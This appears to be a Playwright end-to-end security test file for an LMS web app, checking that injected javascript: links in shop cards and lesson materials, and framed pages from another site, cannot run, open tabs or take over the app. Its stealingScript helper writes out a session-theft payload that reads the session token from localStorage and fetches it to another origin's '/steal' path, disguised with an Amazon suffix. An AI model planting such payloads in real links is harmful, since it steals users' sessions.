import assert from 'node:assert/strict';
import { after, before } from 'node:test';

import type { Locator, Page } from 'playwright-core';

import { STEP_TIMEOUT_MS, type AppPage } from '../support/app-page';
import { journey } from '../support/journey';
import { OtherOrigin } from '../support/other-origin';
import { AMARA } from '../support/school';
import { openTab, signInWithPassword } from '../support/steps';

const SESSION_KEY = 'solvane_lms_preview_session';
const FOUNDATIONS = `${AMARA.featuredCourse} ${AMARA.featuredProgress}% complete · 8 lessons`;
/** "The Map of the Vessars", the lesson of Foundations that has materials. */
const MAP_LESSON = '1012';

let other: OtherOrigin;
before(async () => {
  other = await OtherOrigin.start();
});
after(async () => {
  await other?.stop();
});

/** What a stolen-session attack would put behind a button: read the token, send it elsewhere. */
function stealingScript(): string {
  return `javascript:fetch('${other.origin}/steal?t='+encodeURIComponent(localStorage.getItem('${SESSION_KEY}')))//amazon.co.uk`;
}

/**
 * Every tab the app opens from here on, so a journey can tell that nothing opened. (Only the app's
 * own: the accessibility audit opens a page of its own beside it.)
 */
function tabsOpened(app: AppPage): Page[] {
  const opened: Page[] = [];
  app.page.on('popup', (page) => opened.push(page));
  return opened;
}

/** Answers one call of the school with its real answer, changed on the way. */
async function changeAnswer(app: AppPage, path: string, change: (body: Record<string, unknown>) => void): Promise<void> {
  await app.context.route(
    (url) => url.pathname === path,
    async (route) => {
      const response = await route.fetch();
      const body = (await response.json()) as Record<string, unknown>;
      change(body);
      await route.fulfill({ response, json: body });
    },
  );
}

/** The browser's reports of what a sandbox stopped, taken off the journey's problems and returned. */
function refusalsReported(app: AppPage): string[] {
  const refusal = /sandboxed|Unsafe attempt to initiate navigation|Blocked opening/;
  const refused = app.problems.filter((problem) => refusal.test(problem));
  app.problems.splice(0, app.problems.length, ...app.problems.filter((problem) => !refusal.test(problem)));
  return refused;
}

/** The one web view on screen, by the name a screen reader gives it. */
function frame(app: AppPage, title: string): Locator {
  return app.page.locator(`iframe[title="${title}"]`);
}

/** Waits a moment in which a script, had it run, would have reached the other origin. */
async function giveItTime(app: AppPage): Promise<void> {
  await app.page.waitForTimeout(1_000);
}

function assertNothingLeft(opened: Page[], after: string): void {
  assert.deepEqual(
    other.requestsFor('/steal').map((request) => request.query.get('t')),
    [],
    `no other host received the session after ${after}`,
  );
  assert.deepEqual(
    opened.map((page) => page.url()),
    [],
    `no tab opened after ${after}`,
  );
}

journey('a script behind a shop card or a lesson material opens nothing and sends the session nowhere', async ({ app }) => {
  await changeAnswer(app, '/wp-json/kesh-lms/v1/app/shop', (shop) => {
    const sections = Array.isArray(shop.sections) ? shop.sections : [];
    shop.sections = [
      {
        key: 'offers',
        title: 'Offers',
        items: [
          {
            id: 990,
            type: 'book',
            title: 'A book that is not what it seems',
            cta_label: 'Claim the offer',
            checkout_url: stealingScript(),
            amazon_links: [{ key: 'x', label: 'Amazon offer', url: stealingScript() }],
          },
        ],
      },
      ...sections,
    ];
  });
  await changeAnswer(app, '/wp-json/kesh-lms/v1/course/101/player', (player) => {
    const resources = (player.lesson_resources ?? {}) as Record<string, unknown>;
    const listed = resources[MAP_LESSON];
    resources[MAP_LESSON] = [{ name: 'Offer notes', url: stealingScript() }, ...(Array.isArray(listed) ? listed : [])];
    player.lesson_resources = resources;
  });

  await signInWithPassword(app, AMARA);
  const token = await app.page.evaluate((key) => localStorage.getItem(key), SESSION_KEY);
  assert.ok(token, 'the session token is stored after sign-in');
  const opened = tabsOpened(app);

  // Neither the card's "Amazon" button nor its purchase button opens anything: only a page on
  // Amazon goes to the browser, only a web page to the checkout, and a script to nowhere.
  await openTab(app, 'Shop');
  await app.see('A book that is not what it seems');
  await app.screenshot('shop-card-with-a-script');
  for (const button of ['Amazon offer', 'Claim the offer']) {
    await app.press(button);
    await giveItTime(app);
    await app.see('A book that is not what it seems');
    await app.dontSee('BACK TO SHOP');
    assertNothingLeft(opened, `"${button}"`);
  }

  // A lesson material with the same address: the reader shows nothing of it, and "OPEN" says so.
  await openTab(app, 'Library');
  await app.press(FOUNDATIONS);
  await app.press('Next →');
  await app.see('PDF  ·  Offer notes');
  await app.expectFailures(/\/gview\?/, 'the document viewer shows only the school’s own documents', async () => {
    await app.press('OPEN PDF');
    await app.see('PDF READER');
    await frame(app, 'Offer notes').waitFor();
  });
  await app.press('DIRECT');
  await app.control('VIEWER').waitFor();
  // Loaded directly there is nothing to load: the reader says so, and frames nothing.
  await app.see('This document could not be opened.');
  assert.equal(await frame(app, 'Offer notes').count(), 0);
  await app.screenshot('pdf-reader-nothing-to-load');
  await app.press('OPEN');
  await app.dismissAlert('PDF unavailable', 'This PDF could not be opened right now.');
  await giveItTime(app);
  assertNothingLeft(opened, 'the material in the PDF reader');
  assert.equal(await app.page.evaluate((key) => localStorage.getItem(key), SESSION_KEY), token, 'still signed in');
});

/** Checks that the app is still on the screen at `path`, its window neither replaced nor joined. */
async function stillHere(app: AppPage, path: string, opened: Page[]): Promise<void> {
  assert.equal(new URL(app.page.url()).origin, app.origin, 'the app still has its window');
  assert.equal(new URL(app.page.url()).pathname, path);
  assert.deepEqual(other.requestsFor('/taken'), [], 'no page replaced the app');
  assert.deepEqual(other.requestsFor('/popup'), [], 'no page opened a window');
  assert.deepEqual(
    opened.map((page) => page.url()),
    [],
    'no tab opened',
  );
}

/** Waits until the other site's page has made every attempt it makes, and returns what it tried. */
async function takeoverTried(): Promise<string> {
  const ran = await other.waitFor('/ran');
  other.seen.splice(other.seen.indexOf(ran), 1);
  return ran.query.get('tried') ?? '';
}

journey("a page of another site, framed from a link or a shop card, cannot take over the app's window", async ({ app }) => {
  const page = `${other.origin}/takeover.html`;
  await changeAnswer(app, '/wp-json/kesh-lms/v1/app/shop', (shop) => {
    const sections = Array.isArray(shop.sections) ? shop.sections : [];
    shop.sections = [
      { key: 'partner', title: 'Partner', items: [{ id: 991, type: 'course', title: 'A partner course', checkout_url: page }] },
      ...sections,
    ];
  });
  const opened = tabsOpened(app);

  // The public store, linked at the other site's page: whether it frames the page or drops the
  // address for its own shop, the app stays where it is.
  await app.goto(`/store?url=${encodeURIComponent(page)}`);
  await app.see(
    'Browse, buy, and upgrade inside the app. Secure payment-provider windows may still open externally when required.',
  );
  const store = frame(app, 'Training Shop page');
  await store.waitFor();
  if ((await store.getAttribute('src')) === page) {
    await takeoverTried();
  } else {
    await store.contentFrame().getByRole('heading', { name: 'Training Shop', exact: true }).waitFor();
  }
  await giveItTime(app);
  await stillHere(app, '/store', opened);

  // The PDF reader, linked at the page: the viewer refuses it; shown directly, it stays in its frame.
  await signInWithPassword(app, AMARA);
  await app.expectFailures(/\/gview\?/, 'the document viewer shows only the school’s own documents', async () => {
    await app.goto(`/pdf-reader?url=${encodeURIComponent(page)}&title=Partner%20notes`);
    await app.see('PDF READER');
    await frame(app, 'Partner notes').waitFor();
  });
  // Directly, another site's page is no business of the app's frames: it opens in a tab of its
  // own, cut off from the app, and the reader stays with the viewer. What the page then does in its
  // own tab (it replaces that tab) is no concern of the app's, and is not counted against it.
  const fromApp: string[] = [];
  const watch = (request: { url: () => string }) => {
    if (request.url().startsWith(other.origin)) fromApp.push(request.url());
  };
  app.page.on('request', watch);
  const seenBefore = other.seen.length;
  const [tab] = await Promise.all([app.context.waitForEvent('page'), app.press('DIRECT')]);
  await tab.waitForLoadState('domcontentloaded').catch(() => undefined);
  assert.equal(await tab.evaluate(() => window.opener).catch(() => null), null, 'the tab has no way back to the app');
  await giveItTime(app);
  await tab.close();
  other.seen.splice(seenBefore);
  opened.splice(0, opened.length);
  app.page.off('request', watch);
  assert.deepEqual(fromApp, [], "the app's window and frames asked the other site for nothing");
  await app.control('DIRECT').waitFor();
  assert.equal(await app.page.locator(`iframe[src="${page}"]`).count(), 0, 'the app frames no page of the other site');
  await stillHere(app, '/pdf-reader', opened);
  await app.see('PDF READER');

  // A shop card whose purchase page lies on the other site opens it in the checkout, and there too
  // the page stays in its frame.
  await app.goto('/store-tab');
  await app.press('ENROL');
  const checkout = frame(app, 'Checkout page');
  await checkout.waitFor();
  assert.equal(await checkout.getAttribute('src'), page);
  await takeoverTried();
  await giveItTime(app);
  await stillHere(app, '/store-tab', opened);
  await app.control('BACK TO SHOP').waitFor();
  await app.screenshot('checkout-other-site');

  assert.ok(refusalsReported(app).length > 0, 'the browser reported what the sandbox stopped');
});

journey("a lesson's PDF still shows in the browser's own viewer when loaded directly", async ({ app }) => {
  await signInWithPassword(app, AMARA);
  await openTab(app, 'Library');
  await app.press(FOUNDATIONS);
  await app.press('Next →');
  await app.see('PDF  ·  Vessar Path Workbook');
  await app.press('OPEN PDF');
  await app.see('PDF READER');
  const pdf = `${app.origin}/media/pdf/vessar-path-workbook.pdf`;
  await Promise.all([app.page.waitForResponse((response) => response.url() === pdf), app.press('DIRECT')]);
  await app.control('VIEWER').waitFor();
  const reader = frame(app, 'Vessar Path Workbook').and(app.page.locator('iframe[src^="blob:"]'));
  await reader.waitFor();
  const copy = (await reader.getAttribute('src')) ?? '';
  assert.equal(
    await reader.getAttribute('sandbox'),
    null,
    "the app's checked copy of a PDF on the school's site is framed without a sandbox",
  );
  // The browser's PDF viewer runs inside the frame; in a sandboxed frame it would be an error page.
  const inside = await (await reader.elementHandle())?.contentFrame();
  assert.ok(inside, 'the reader has its frame');
  const deadline = Date.now() + STEP_TIMEOUT_MS;
  while (!inside.childFrames().some((child) => child.url().startsWith('chrome-extension://')) && Date.now() < deadline) {
    await app.page.waitForTimeout(100);
  }
  assert.equal(inside.url(), copy);
  assert.equal(await inside.evaluate(() => document.contentType), 'application/pdf');
  assert.ok(
    inside.childFrames().some((child) => child.url().startsWith('chrome-extension://')),
    "the browser's PDF viewer shows the file",
  );
  await app.screenshot('pdf-reader-direct-viewer');
});
